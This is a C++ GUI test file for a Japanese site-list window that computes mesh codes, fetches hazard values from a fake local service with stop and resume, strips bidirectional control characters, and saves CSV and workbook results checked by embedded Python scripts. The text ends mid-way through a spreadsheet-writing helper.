// The list window as a user works it: a CP932 list opened, its codes and factors at once, the
// table sorted, filtered and copied, 「すべて取得」 against a fake hazard service with progress,
// stop and resume, the results kept beside the list, and 保存 through the save dialog.

#include "listwindow/ListWindow.h"
#include "listwindow/ColumnDialog.h"
#include "listwindow/KeptCells.h"
#include "listwindow/Launch.h"
#include "listwindow/ListText.h"
#include "listwindow/SheetDialog.h"
#include "mesh/SiteLookup.h"
#include "rtl/ToolLanguage.h"
#include "sites/TextEncoding.h"
#include "tests/listwindow/ListFiles.h"
#include "tests/mesh/TestTables.h"
#include "tests/support/FakeHazardService.h"
#include "tests/support/GeoJsonReplies.h"
#include "tests/support/PythonScript.h"
#include "tests/support/TempSettings.h"

#include <QAction>
#include <QApplication>
#include <QComboBox>
#include <QDir>
#include <QFile>
#include <QFileDialog>
#include <QHeaderView>
#include <QItemSelectionModel>
#include <QLabel>
#include <QMessageBox>
#include <QPointer>
#include <QProcess>
#include <QProgressBar>
#include <QPushButton>
#include <QTableView>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <gtest/gtest.h>
#include <memory>

namespace {

using ListFiles::Cp932;
using ListFiles::ListText;
using TestSupport::FakeHazardService;
using TestSupport::FakeReply;
using TestSupport::RecordedRequest;
using TestSupport::RunPython;

// The latitude of a request, to the hundredth of a degree, from "...position=<lon>,<lat>&...".
int Hundredths(const std::string& target) {
    const std::size_t comma = target.find(',');
    return static_cast<int>(std::lround(std::atof(target.c_str() + comma + 1) * 100));
}

// Every value tells the row it came from: ARV "<version>.<hundredths of latitude>", AVS the
// hundredths themselves, the probabilities "0.<n>".
FakeHazardService::Handler Answering() {
    return [](const RecordedRequest& request) {
        const std::string at = std::to_string(Hundredths(request.target));
        const bool hazard = request.target.find("/pshm/") != std::string::npos;
        std::vector<std::pair<std::string, std::string>> properties;
        if (hazard) {
            properties = {{"T30_I45_PS", "0.91"},
                          {"T30_I50_PS", "0.72"},
                          {"T30_I55_PS", "0.33"},
                          {"T30_I60_PS", "0.04"}};
        } else {
            const std::size_t v = request.target.find("/V");
            const std::string version = request.target.substr(v + 2, 1);
            properties = {
                {"ARV", version + "." + at}, {"AVS", at}, {"JCODE", "5"}, {"JNAME", "台地"}};
        }
        return FakeReply::Ok(TestSupport::MeshInfoGeoJson(properties, {35, 139, 35.1, 139.1}));
    };
}

class ListWindowTest : public testing::Test {
protected:
    void SetUp() override { ASSERT_TRUE(FDir.isValid()); }

    QString Write(const QString& name, const QByteArray& bytes) {
        const QString path = FDir.filePath(name);
        QFile file(path);
        EXPECT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(bytes);
        return path;
    }

    static QString Cell(ListWindow::Window& window, int row, int column) {
        return window.Filter()->index(row, column).data().toString();
    }

    // Waits until the background run has ended.
    static bool Finished(ListWindow::Window& window) {
        return QTest::qWaitFor([&] { return !window.Fetching(); }, 60000);
    }

    // Answers the next modal dialog with `answer` once it shows; deleting the timer returned
    // stops waiting.
    static QPointer<QTimer> AnswerNextDialog(std::function<void(QWidget*)> answer) {
        return ListFiles::AnswerNextDialog(std::move(answer));
    }

    // Opens the list and asks the service for every row, without a pause between requests.
    static void FetchAll(ListWindow::Window& window, const QString& path,
                         FakeHazardService& service) {
        QString error;
        ASSERT_TRUE(window.Load(path, error)) << error.toStdString();
        window.show();
        ASSERT_TRUE(ListFiles::FetchEveryRow(window, service.BaseUrl()));
    }

    QTemporaryDir FDir;
};

TEST_F(ListWindowTest, OpensACp932ListWithCodesAndFactorsAtOnce) {
    const QString path = Write(QStringLiteral("sites.csv"), Cp932(ListText));
    ListWindow::Window window;
    QString error;
    ASSERT_TRUE(window.Load(path, error)) << error.toStdString();
    window.show();
    EXPECT_EQ(window.windowTitle(), QStringLiteral("地点一覧 — sites.csv"));
    ListWindow::ListModel& model = *window.Model();
    ASSERT_EQ(model.rowCount(), 4);
    EXPECT_EQ(model.headerData(0, Qt::Horizontal).toString(), QStringLiteral("名前"));
    EXPECT_EQ(model.headerData(2, Qt::Horizontal).toString(), QStringLiteral("経度"));
    EXPECT_FALSE(model.headerData(4, Qt::Horizontal, Qt::ToolTipRole).toString().isEmpty());
    EXPECT_EQ(Cell(window, 1, 0), QStringLiteral("大阪, 梅田"));
    const int code = model.FirstAddedColumn();
    // The code as the window's 取得 computes it, the table's factor beside it.
    Mesh::TLatLon tokyo{35.681236f, 139.767125f};
    Mesh::Site site;
    ASSERT_TRUE(Mesh::LookUpSites(&tokyo, 1, nullptr, &site));
    char digits[TolveraUnit::HalfMeshCodeLength];
    Mesh::CodeDigits(site.Code, digits);
    EXPECT_EQ(Cell(window, 0, code), QString::fromLatin1(digits, sizeof digits));
    EXPECT_EQ(Cell(window, 0, code + 1), QStringLiteral("1.5432"));
    EXPECT_EQ(Cell(window, 1, code + 1), QString());
    EXPECT_EQ(Cell(window, 2, code), QString());
    const int status = model.StatusColumn();
    EXPECT_TRUE(Cell(window, 3, status).contains(QStringLiteral("'abc'")))
        << Cell(window, 3, status).toStdString();
    // Rows coloured by status: the errors alike, the good row otherwise.
    const auto colour = [&](int row) {
        return window.Filter()->index(row, 0).data(Qt::BackgroundRole).value<QBrush>().color();
    };
    EXPECT_EQ(colour(2), colour(3));
    EXPECT_NE(colour(0), colour(2));
    EXPECT_NE(colour(1), colour(2)); // no data is not an error

    const QString shots = QStringLiteral(TOLVERA_SCREENSHOT_DIR);
    QDir().mkpath(shots);
    QTest::qWait(50);
    EXPECT_TRUE(window.grab().save(shots + QStringLiteral("/list-table.png")));
}

// Run once in English and once under a Japanese locale (CMakeLists.txt): the window's own texts
// and the site-list library's alike.
TEST_F(ListWindowTest, SpeaksTheUsersLanguage) {
    const bool japanese = ToolText::MessageLanguage([](const char* name) -> const char* {
                              return std::getenv(name);
                          }) == ToolText::TLanguage::Japanese;
    const QString path = Write(QStringLiteral("sites.csv"), Cp932(ListText));
    ListWindow::Window window;
    QString error;
    ASSERT_TRUE(window.Load(path, error)) << error.toStdString();
    const ListWindow::ListModel& model = *window.Model();
    const int code = model.FirstAddedColumn();
    EXPECT_EQ(model.headerData(code, Qt::Horizontal).toString(),
              japanese ? QStringLiteral("メッシュコード") : QStringLiteral("Mesh code"));
    EXPECT_EQ(
        Cell(window, 2, model.StatusColumn()).toStdString(),
        (japanese
             ? QStringLiteral("エラー: 緯度 -35.6895、経度 139.6917 は日本の外です (緯度 "
                              "20 から 46、経度 122 から 154): 余分なマイナス記号がありませんか?")
             : QStringLiteral(
                   "error: latitude -35.6895, longitude 139.6917 is outside "
                   "Japan (latitude 20 to 46, longitude 122 to 154): a minus sign too many?"))
            .toStdString());
}

TEST_F(ListWindowTest, SortsFiltersAndCopiesAsTabSeparatedLines) {
    const QString path = Write(QStringLiteral("sites.csv"), Cp932(ListText));
    ListWindow::Window window;
    QString error;
    ASSERT_TRUE(window.Load(path, error)) << error.toStdString();
    const int latitude = 1;
    window.Table()->sortByColumn(latitude, Qt::AscendingOrder);
    // Numbers in their order (the negative first), the text after them.
    EXPECT_EQ(Cell(window, 0, latitude), QStringLiteral("-35.6895"));
    EXPECT_EQ(Cell(window, 1, latitude), QStringLiteral("34.7025"));
    EXPECT_EQ(Cell(window, 2, latitude), QStringLiteral("35.681236"));
    EXPECT_EQ(Cell(window, 3, latitude), QStringLiteral("abc"));
    window.Table()->sortByColumn(latitude, Qt::DescendingOrder);
    EXPECT_EQ(Cell(window, 0, latitude), QStringLiteral("abc"));

    struct Case {
        ListWindow::ListFilter::Show Show;
        QStringList Names;
    };
    const Case cases[] = {
        {ListWindow::ListFilter::Show::Errors, {QStringLiteral("海上"), QStringLiteral("不明")}},
        {ListWindow::ListFilter::Show::NoData, {QStringLiteral("大阪, 梅田")}},
        {ListWindow::ListFilter::Show::All,
         {QStringLiteral("東京駅"), QStringLiteral("大阪, 梅田"), QStringLiteral("海上"),
          QStringLiteral("不明")}},
    };
    window.Table()->sortByColumn(-1, Qt::AscendingOrder);
    window.Filter()->sort(-1);
    for (const Case& c : cases) {
        window.Filter()->SetShow(c.Show);
        QStringList names;
        for (int row = 0; row < window.Filter()->rowCount(); ++row)
            names.push_back(Cell(window, row, 0));
        EXPECT_EQ(names, c.Names) << static_cast<int>(c.Show);
    }

    // Two rows by three columns; the quoted name goes out as its text.
    QItemSelectionModel& selection = *window.Table()->selectionModel();
    selection.select(QItemSelection(window.Filter()->index(0, 0), window.Filter()->index(1, 2)),
                     QItemSelectionModel::Select);
    EXPECT_EQ(window.SelectionText(), QStringLiteral("東京駅\t35.681236\t139.767125\r\n"
                                                     "大阪, 梅田\t34.7025\t135.4959\r\n"));
}

// A right-to-left override (U+202E) in a client's cell would make "35.68" read "86.53": the
// table, the copied TSV, the headers and the map's panel show every text without the controls
// of bidirectional text, the reasons that quote a cell too.
TEST_F(ListWindowTest, ShowsAndCopiesCellsWithoutBidiControls) {
    const QString override = QString(QChar(0x202E));
    const QString isolate = QString(QChar(0x2067));
    const QString list = QStringLiteral("名前%1,緯度,経度\n"
                                        "%1東京駅%2,35.681236,139.767125\n"
                                        "不明,%1abc,139\n")
                             .arg(override, isolate);
    const QString path = Write(QStringLiteral("sites.csv"), list.toUtf8());
    ListWindow::Window window;
    QString error;
    ASSERT_TRUE(window.Load(path, error)) << error.toStdString();
    const int status = window.Model()->StatusColumn();
    EXPECT_EQ(window.Model()->headerData(0, Qt::Horizontal).toString(), QStringLiteral("名前"));
    EXPECT_EQ(Cell(window, 0, 0), QStringLiteral("東京駅"));
    EXPECT_EQ(Cell(window, 1, 1), QStringLiteral("abc"));
    EXPECT_TRUE(Cell(window, 1, status).contains(QStringLiteral("'abc'")))
        << Cell(window, 1, status).toStdString();
    EXPECT_EQ(window.Filter()->index(1, status).data(Qt::ToolTipRole).toString(),
              Cell(window, 1, status));

    QItemSelectionModel& selection = *window.Table()->selectionModel();
    selection.select(
        QItemSelection(window.Filter()->index(0, 0), window.Filter()->index(1, status)),
        QItemSelectionModel::Select);
    const QString copied = window.SelectionText();
    EXPECT_TRUE(copied.startsWith(QStringLiteral("東京駅\t35.681236\t"))) << copied.toStdString();
    EXPECT_TRUE(copied.contains(QStringLiteral("不明\tabc\t139\t"))) << copied.toStdString();
    EXPECT_FALSE(copied.contains(override) || copied.contains(isolate)) << copied.toStdString();

    const ListWindow::SiteDetail detail = window.DetailOf(1);
    ASSERT_FALSE(detail.Values.empty());
    EXPECT_TRUE(detail.Values.back().second.contains(QStringLiteral("'abc'")))
        << detail.Values.back().second.toStdString();
    for (const auto& [name, text] : detail.Values)
        EXPECT_FALSE(text.contains(override)) << name.toStdString();
}

// A client's note of thousands of characters in a cell, and a reason quoting a long cell: the
// columns stay narrow enough to leave the position's columns in view, the texts whole.
TEST_F(ListWindowTest, AVeryLongCellLeavesTheOtherColumnsInView) {
    const QByteArray note(5000, 'x');
    const QString path = Write(QStringLiteral("sites.csv"), "名前,緯度,経度\n" + note +
                                                                ",35.681236,139.767125\n"
                                                                "b," +
                                                                note + ",139\n");
    ListWindow::Window window;
    QString error;
    ASSERT_TRUE(window.Load(path, error)) << error.toStdString();
    window.resize(1200, 700);
    window.show();
    EXPECT_EQ(Cell(window, 0, 0).size(), 5000);
    QTableView& table = *window.Table();
    for (const int column : {0, 1, window.Model()->StatusColumn()})
        EXPECT_LT(table.columnWidth(column), 500) << column;
    EXPECT_LT(table.columnViewportPosition(2), table.viewport()->width());
    window.hide();
}

TEST_F(ListWindowTest, RefusesWhatIsNoListWithTheReason) {
    const QByteArray utf16("\xFF\xFE"
                           "l\0a\0t\0",
                           8);
    struct Case {
        const char* Name;
        QByteArray Bytes;
        const char* Says;
    };
    const Case cases[] = {
        {"utf16.csv", utf16, "UTF-16"},
        {"two-latitudes.csv", "lat,latitude,lon\n35,35,139\n", "lat"},
        {"old.xls", QByteArray("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1", 8) + QByteArray(504, '\0'),
         ".xlsx"},
        {"broken.xlsx", "PK\x03\x04 no archive after all", "workbook"},
    };
    for (const Case& c : cases) {
        ListWindow::Window window;
        window.SetAskColumns(false);
        QString error;
        EXPECT_FALSE(window.Load(Write(QString::fromLatin1(c.Name), c.Bytes), error)) << c.Name;
        EXPECT_TRUE(error.contains(QString::fromLatin1(c.Says), Qt::CaseInsensitive))
            << c.Name << ": " << error.toStdString();
        EXPECT_EQ(window.Model()->rowCount(), 0);
    }
    ListWindow::Window window;
    QString error;
    EXPECT_FALSE(window.Load(FDir.filePath(QStringLiteral("missing.csv")), error));
    EXPECT_FALSE(error.isEmpty());
}

TEST_F(ListWindowTest, AsksWhichColumnIsWhichAndRemembersItForTheFile) {
    TestSupport::TempSettings store; // the answers are remembered in the settings
    const QString path =
        Write(QStringLiteral("two.csv"), "lat,latitude,lon\n35.1,35.6,139.7\n36.1,36.6,139.8\n");
    const QString shots = QStringLiteral(TOLVERA_SCREENSHOT_DIR);
    QDir().mkpath(shots);
    bool asked = false;
    // The second "latitude" column is the one; the reason is shown above the rows.
    AnswerNextDialog([&](QWidget* modal) {
        auto* dialog = qobject_cast<ListWindow::ColumnDialog*>(modal);
        ASSERT_NE(dialog, nullptr);
        asked = true;
        dialog->LatitudeBox()->setCurrentIndex(1);
        dialog->LongitudeBox()->setCurrentIndex(2);
        EXPECT_TRUE(dialog->grab().save(shots + QStringLiteral("/column-dialog.png")));
        dialog->accept();
    });
    {
        ListWindow::Window window;
        QString error;
        ASSERT_TRUE(window.Load(path, error)) << error.toStdString();
        EXPECT_TRUE(asked);
        EXPECT_EQ(window.Document()->ListLayout().Latitude, 1u);
        EXPECT_EQ(window.Document()->Row(1).Position.Lat, 36.6f);
    }
    // The next opening asks nothing.
    asked = false;
    AnswerNextDialog([&](QWidget* modal) {
        asked = true;
        static_cast<QDialog*>(modal)->reject();
    });
    {
        ListWindow::Window window;
        QString error;
        ASSERT_TRUE(window.Load(path, error)) << error.toStdString();
        EXPECT_EQ(window.Document()->ListLayout().Latitude, 1u);
    }
    EXPECT_FALSE(asked);
    // Another file asks again; Cancel leaves it unopened, with the reason.
    const QString other = Write(QStringLiteral("other.csv"), "lat,latitude,lon\n35,35,139\n");
    ListWindow::Window window;
    QString error;
    EXPECT_FALSE(window.Load(other, error));
    EXPECT_TRUE(asked);
    EXPECT_TRUE(error.contains(QStringLiteral("lat"))) << error.toStdString();
    EXPECT_EQ(window.Document(), nullptr);
    QApplication::processEvents();
}

TEST_F(ListWindowTest, FetchesEveryRowStopsAndResumesWithoutAskingAgain) {
    FakeHazardService service;
    service.SetHandler(Answering());
    QByteArray list = "name,lat,lon\n";
    for (int k = 0; k < 12; ++k)
        list += "site" + QByteArray::number(k) + "," + QByteArray::number(34.0 + k * 0.1, 'f', 2) +
                ",139.5\n";
    list += "far,10,139.5\n"; // no code: never asked
    const QString path = Write(QStringLiteral("many.csv"), list);

    auto window = std::make_unique<ListWindow::Window>();
    QString error;
    ASSERT_TRUE(window->Load(path, error)) << error.toStdString();
    ListWindow::FetchSettings settings;
    settings.BaseUrl = service.BaseUrl();
    settings.Gap = std::chrono::milliseconds(40); // four requests a row: about 6 rows a second
    window->SetFetchSettings(settings);
    window->show();
    window->FetchAction()->trigger();
    ASSERT_TRUE(window->Fetching());
    EXPECT_TRUE(window->Progress()->isVisible());
    // Stopped once a few rows are in.
    ASSERT_TRUE(QTest::qWaitFor([&] { return window->Document()->Answered() >= 3; }, 30000));
    EXPECT_TRUE(window->ProgressText()->text().contains(QStringLiteral("/ 13")) ||
                window->ProgressText()->text().contains(QStringLiteral("of 13")))
        << window->ProgressText()->text().toStdString();
    window->StopAction()->trigger();
    ASSERT_TRUE(Finished(*window));
    const std::size_t answered = window->Document()->Answered();
    ASSERT_LT(answered, 12u);
    EXPECT_TRUE(window->ResumeAction()->isEnabled());
    EXPECT_TRUE(window->Unsaved());
    const int code = window->Model()->FirstAddedColumn();
    EXPECT_EQ(Cell(*window, 0, code + 2), QStringLiteral("1.3400")); // V1 of row 0 (lat 34.00)
    EXPECT_EQ(Cell(*window, 0, code + 3), QStringLiteral("2.3400"));
    EXPECT_EQ(Cell(*window, 0, code + 5), QStringLiteral("3400")); // AVS30 of the 2020 model
    EXPECT_EQ(Cell(*window, 0, code + 6), QStringLiteral("台地"));
    EXPECT_EQ(Cell(*window, 0, code + 9), QStringLiteral("0.33"));
    EXPECT_TRUE(QFileInfo::exists(ListWindow::ResultsPath(path)));

    // The window goes away without a word (as in a crash); a new one shows what was answered.
    window.reset();
    window = std::make_unique<ListWindow::Window>();
    ASSERT_TRUE(window->Load(path, error)) << error.toStdString();
    EXPECT_EQ(window->Document()->Answered(), answered);
    EXPECT_EQ(Cell(*window, 0, code + 2), QStringLiteral("1.3400"));
    window->SetFetchSettings(settings);
    window->ResumeAction()->trigger();
    ASSERT_TRUE(Finished(*window));
    EXPECT_EQ(window->Document()->Answered(), 12u);
    EXPECT_EQ(Cell(*window, 11, code + 2), QStringLiteral("1.3510"));
    // The rows taken over from the earlier run keep its values, landform name and all.
    EXPECT_EQ(Cell(*window, 0, code + 2), QStringLiteral("1.3400"));
    EXPECT_EQ(Cell(*window, 0, code + 6), QStringLiteral("台地"));
    // Row 0 was asked once in all: four requests (three model versions and the hazard).
    int rowZero = 0;
    for (const RecordedRequest& request : service.Requests())
        rowZero += Hundredths(request.target) == 3400;
    EXPECT_EQ(rowZero, 4);
    EXPECT_FALSE(window->ResumeAction()->isEnabled());

    // Closing with unsaved results asks; Cancel keeps the window.
    window->show();
    AnswerNextDialog(
        [](QWidget* box) { static_cast<QMessageBox*>(box)->button(QMessageBox::Cancel)->click(); });
    EXPECT_FALSE(window->close());
    EXPECT_TRUE(window->isVisible());
    window->hide();
}

// A run cut off by a crash leaves its part file, the last row written only in part: the list
// opened again shows every whole row of it, and 再開 asks only for the rest.
TEST_F(ListWindowTest, ACrashedRunsFinishedRowsShowWhenTheListOpensAgain) {
    FakeHazardService service;
    service.SetHandler(Answering());
    const QString path = Write(QStringLiteral("sites.csv"), "name,lat,lon\n"
                                                            "a,34.10,139.5\n"
                                                            "b,34.20,139.5\n"
                                                            "c,34.30,139.5\n");
    {
        ListWindow::Window window;
        ASSERT_NO_FATAL_FAILURE(FetchAll(window, path, service));
        ASSERT_EQ(window.Document()->Answered(), 3u);
    }
    // As the crash left it: the results only in the part, cut in the middle of the last row.
    const QString results = ListWindow::ResultsPath(path);
    const QString part = ListWindow::PartPath(results);
    QFile kept(results);
    ASSERT_TRUE(kept.open(QIODevice::ReadOnly));
    const QByteArray written = kept.readAll();
    kept.close();
    ASSERT_TRUE(QFile::remove(results));
    const qsizetype lastRow = written.lastIndexOf("\nc,");
    ASSERT_GT(lastRow, 0);
    QFile cut(part);
    ASSERT_TRUE(cut.open(QIODevice::WriteOnly));
    cut.write(written.left(lastRow + 12));
    cut.close();
    service.ClearRequests();

    ListWindow::Window window;
    QString error;
    ASSERT_TRUE(window.Load(path, error)) << error.toStdString();
    EXPECT_EQ(window.Document()->Answered(), 2u);
    EXPECT_TRUE(window.Unsaved());
    const int code = window.Model()->FirstAddedColumn();
    EXPECT_EQ(Cell(window, 1, code + 2), QStringLiteral("1.3420"));
    EXPECT_EQ(Cell(window, 2, code + 2), QString());
    ListWindow::FetchSettings settings;
    settings.BaseUrl = service.BaseUrl();
    settings.Gap = std::chrono::milliseconds(0);
    window.SetFetchSettings(settings);
    window.ResumeAction()->trigger();
    ASSERT_TRUE(Finished(window));
    EXPECT_EQ(window.Document()->Answered(), 3u);
    for (const RecordedRequest& request : service.Requests())
        EXPECT_EQ(Hundredths(request.target), 3430) << request.target;
    EXPECT_FALSE(service.Requests().empty());
    EXPECT_FALSE(QFileInfo::exists(part));
}

// A list as clients send it: a title and a blank row above the header, a blank separator among
// the sites. The blank rows have no status (they are no sites: not errors, not exported), and
// the saved list keeps the title and every row in its place.
TEST_F(ListWindowTest, TitleAndBlankRowsStayInPlaceWithoutAStatus) {
    FakeHazardService service;
    service.SetHandler(Answering());
    const QByteArray list = "現場一覧（2026年12月）\n"
                            "\n"
                            "名前,緯度,経度\n"
                            "東京駅,35.681236,139.767125\n"
                            "\n"
                            "不明,abc,139\n";
    const QString path = Write(QStringLiteral("sites.csv"), list);
    ListWindow::Window window;
    ASSERT_NO_FATAL_FAILURE(FetchAll(window, path, service));
    const int status = window.Model()->StatusColumn();
    ASSERT_EQ(window.Model()->rowCount(), 3);
    EXPECT_TRUE(Cell(window, 0, status).startsWith(QStringLiteral("OK")))
        << Cell(window, 0, status).toStdString();
    EXPECT_EQ(Cell(window, 1, status), QString());
    EXPECT_FALSE(window.Filter()->index(1, status).data(Qt::BackgroundRole).isValid());
    EXPECT_TRUE(window.Counts()->text().contains(QStringLiteral("1 errors")) ||
                window.Counts()->text().contains(QStringLiteral("エラー 1")))
        << window.Counts()->text().toStdString();
    window.Filter()->SetShow(ListWindow::ListFilter::Show::Errors);
    ASSERT_EQ(window.Filter()->rowCount(), 1);
    EXPECT_EQ(Cell(window, 0, 0), QStringLiteral("不明"));
    window.Filter()->SetShow(ListWindow::ListFilter::Show::All);
    // The kept results come back when the list is opened again, title and blank rows and all.
    {
        ListWindow::Window reopened;
        QString error;
        ASSERT_TRUE(reopened.Load(path, error)) << error.toStdString();
        EXPECT_EQ(reopened.Document()->Answered(), 1u);
        const int code = reopened.Model()->FirstAddedColumn();
        EXPECT_EQ(Cell(reopened, 0, code + 2), QStringLiteral("1.3568"));
        EXPECT_EQ(Cell(reopened, 1, status), QString());
    }

    const QString saved = FDir.filePath(QStringLiteral("saved.csv"));
    QString error;
    ASSERT_TRUE(window.SaveTo(saved, error)) << error.toStdString();
    QFile file(saved);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    // The rows above the header and the blank rows are padded to the header's columns, and so
    // are blank; every row is at its place.
    const QList<QByteArray> lines = file.readAll().split('\n');
    ASSERT_GE(lines.size(), 6);
    const auto blank = [](const QByteArray& line) { return line.count(',') == line.size(); };
    EXPECT_TRUE(lines[0].startsWith("現場一覧（2026年12月）")) << lines[0].toStdString();
    EXPECT_TRUE(blank(lines[1])) << lines[1].toStdString();
    EXPECT_TRUE(lines[2].startsWith("名前,緯度,経度,")) << lines[2].toStdString();
    EXPECT_TRUE(lines[3].startsWith("東京駅,") && lines[3].contains(",ok,"))
        << lines[3].toStdString();
    EXPECT_TRUE(blank(lines[4])) << lines[4].toStdString();
    EXPECT_TRUE(lines[5].startsWith("不明,abc,139,") && lines[5].contains(",error,"))
        << lines[5].toStdString();
}

TEST_F(ListWindowTest, FirstSaveProposesTheResultsNameAndKeepsTheInputBytes) {
    FakeHazardService service;
    service.SetHandler(Answering());
    const QByteArray bytes = Cp932(ListText);
    const QString path = Write(QStringLiteral("sites.csv"), bytes);
    ListWindow::Window window;
    QString error;
    ASSERT_NO_FATAL_FAILURE(FetchAll(window, path, service));

    QString proposed;
    AnswerNextDialog([&](QWidget* dialog) {
        auto* files = static_cast<QFileDialog*>(dialog);
        proposed = files->selectedFiles().value(0);
        QTest::keyClick(dialog->focusWidget() ? dialog->focusWidget() : dialog, Qt::Key_Return);
    });
    window.SaveAction()->trigger();
    const QString saved = FDir.filePath(QStringLiteral("sites_結果.csv"));
    EXPECT_EQ(proposed, saved);
    EXPECT_EQ(window.SavedPath(), saved);
    EXPECT_FALSE(window.Unsaved());
    QFile file(saved);
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    const QList<QByteArray> out = file.readAll().split('\n');
    const QList<QByteArray> in = bytes.split('\n');
    ASSERT_EQ(out.size(), in.size());
    for (qsizetype k = 0; k + 1 < in.size(); ++k) {
        // Each line: the input record byte for byte, then the added columns, CR LF kept.
        const QByteArray record = in[k].chopped(1);
        EXPECT_TRUE(out[k].startsWith(record + ",")) << k;
        EXPECT_TRUE(out[k].endsWith('\r')) << k;
    }
    EXPECT_TRUE(out[0].contains(",mesh_code,factor,jshis_v1,"));
    EXPECT_TRUE(out[1].contains(",1.3568,") && out[1].contains(",ok,")) << out[1].toStdString();
    EXPECT_TRUE(out[1].contains(Cp932(QStringLiteral("台地"))));
    EXPECT_TRUE(out[3].contains(",error,")) << out[3].toStdString();
    // Every row answered and saved: nothing is left to resume, the client's file is untouched.
    EXPECT_FALSE(QFileInfo::exists(ListWindow::ResultsPath(path)));
    QFile list(path);
    ASSERT_TRUE(list.open(QIODevice::ReadOnly));
    EXPECT_EQ(list.readAll(), bytes);

    // The next 保存 writes the same file without asking.
    window.SaveAction()->trigger();
    EXPECT_EQ(QApplication::activeModalWidget(), nullptr);
}

// What a Python script prints, run on `arguments`.

// What another program reads back: Python's own JSON and XML parsers, one line per site.
QString ReadBack(const QString& geoJson, const QString& kml) {
    const char* script = R"(
import json, sys, xml.etree.ElementTree as ET
for f in json.load(open(sys.argv[1], encoding='utf-8'))['features']:
    p, g = f['properties'], f['geometry']
    print('geojson', p['名前'], g['coordinates'] if g else None, p['mesh_code'], p['jshis_v1'],
          p['jshis_v4_jname'], p['status'])
ns = {'k': 'http://www.opengis.net/kml/2.2'}
for m in ET.parse(sys.argv[2]).getroot().iterfind('.//k:Placemark', ns):
    data = {d.get('name'): d.findtext('k:value', '', ns) for d in m.iterfind('.//k:Data', ns)}
    print('kml', m.findtext('k:name', '', ns), m.findtext('.//k:coordinates', '', ns),
          data['mesh_code'], data['factor'], data['t30_i55_ps'], data['status'])
)";
    return RunPython(script, {geoJson, kml});
}

// A workbook as Excel users send it, written by openpyxl: a title row above the header, numbers
// as numbers (an integer among them), a blank row in the middle, a latitude that is text.
void WriteWorkbook(const QString& path) {
    const char* script = R"(
import sys, openpyxl
book = openpyxl.Workbook()
sheet = book.active
sheet.title = '現場'
sheet.append(['調査地点の一覧'])
sheet.append(['名前', '緯度', '経度', '番号'])
sheet.append(['東京駅', 35.681236, 139.767125, 7])
sheet.append([])
sheet.append(['大阪, 梅田', 34.7024, 135.4959, 8])
sheet.append(['不明', 'abc', 139.0, 9])
book.save(sys.argv[1])
)";
    RunPython(script, {path});
}

// The saved workbook as openpyxl reads it: each row's cells with their Python types, then the
// 「出典」 sheet's first column.
QString ReadWorkbook(const QString& path) {
    const char* script = R"(
import sys, openpyxl
book = openpyxl.load_workbook(sys.argv[1])
print(book.sheetnames)
sheet = book.worksheets[0]
header = [c.value for c in sheet[2]]
print(header[:4], header[4:10], header[-2:])
def shown(v):
    return '-' if v is None else type(v).__name__ + ':' + str(v)
for row in sheet.iter_rows(min_row=3, values_only=True):
    cells = dict(zip(header, row))
    print(' '.join(shown(cells.get(k)) for k in ['名前', '緯度', '番号', 'mesh_code', 'factor',
          'jshis_v1', 'jshis_v4_avs', 'jshis_v4_jname', 't30_i55_ps', 'status']))
print(sheet['A1'].value, [c.value for c in book['出典']['A']][:2])
)";
    return RunPython(script, {path});
}

TEST_F(ListWindowTest, OpensAWorkbookAndSavesItAsXlsxWithItsSources) {
    FakeHazardService service;
    service.SetHandler(Answering());
    const QString path = FDir.filePath(QStringLiteral("sites.xlsx"));
    ASSERT_NO_FATAL_FAILURE(WriteWorkbook(path));
    QFile original(path);
    ASSERT_TRUE(original.open(QIODevice::ReadOnly));
    const QByteArray input = original.readAll();
    ListWindow::Window window;
    ASSERT_NO_FATAL_FAILURE(FetchAll(window, path, service));
    // The cells as the sheet shows them, the blank row in its place.
    ASSERT_EQ(window.Model()->rowCount(), 4);
    EXPECT_EQ(Cell(window, 0, 1), QStringLiteral("35.681236"));
    EXPECT_EQ(Cell(window, 0, 3), QStringLiteral("7"));
    EXPECT_EQ(Cell(window, 2, 0), QStringLiteral("大阪, 梅田"));
    const int code = window.Model()->FirstAddedColumn();
    EXPECT_EQ(Cell(window, 0, code + 1), QStringLiteral("1.5432"));
    const QString tokyo = window.Document()->CodeText(0);
    const QString osaka = window.Document()->CodeText(2);
    {
        // Until saved, the results are kept: the workbook opened again shows them.
        ListWindow::Window again;
        QString error;
        ASSERT_TRUE(again.Load(path, error)) << error.toStdString();
        EXPECT_TRUE(again.Unsaved());
        EXPECT_EQ(again.Document()->Answered(), 2u);
        EXPECT_EQ(again.Document()->Result(2).Values, window.Document()->Result(2).Values);
        EXPECT_EQ(again.Document()->Result(2).Status, Sites::RowStatus::NoData);
    }

    QString proposed;
    AnswerNextDialog([&](QWidget* dialog) {
        proposed = static_cast<QFileDialog*>(dialog)->selectedFiles().value(0);
        QTest::keyClick(dialog->focusWidget() ? dialog->focusWidget() : dialog, Qt::Key_Return);
    });
    window.SaveAction()->trigger();
    const QString saved = FDir.filePath(QStringLiteral("sites_結果.xlsx"));
    EXPECT_EQ(proposed, saved);
    EXPECT_EQ(window.SavedPath(), saved);
    EXPECT_FALSE(window.Unsaved());
    EXPECT_EQ(
        ReadWorkbook(saved).toStdString(),
        QStringLiteral(
            "['現場', '出典']\n"
            "['名前', '緯度', '経度', '番号'] ['lat_used', 'lon_used', 'tokyo_lat', "
            "'tokyo_lon', 'mesh_code', 'factor'] ['status', 'error']\n"
            "str:東京駅 float:35.681236 int:7 str:%1 float:1.5432 float:1.3568 int:3568 str:台地 "
            "float:0.33 str:ok\n"
            "- - - - - - - - - -\n"
            "str:大阪, 梅田 float:34.7024 int:8 str:%2 - float:1.347 int:3470 str:台地 "
            "float:0.33 str:no_data\n"
            "str:不明 str:abc int:9 - - - - - - str:error\n"
            "調査地点の一覧 ['入力', 'プログラム']\n")
            .arg(tokyo, osaka)
            .toStdString());
    // The client's workbook is untouched.
    QFile list(path);
    ASSERT_TRUE(list.open(QIODevice::ReadOnly));
    EXPECT_EQ(list.readAll(), input);
}

// A workbook of three sheets as LibreOffice users send it, written by odfpy: a memo first, then
// two sheets of sites, each with a title and a blank row above its header.
void WriteSheets(const QString& path) {
    const char* script = R"(
import sys
from odf.opendocument import OpenDocumentSpreadsheet
from odf.table import Table, TableCell, TableRow
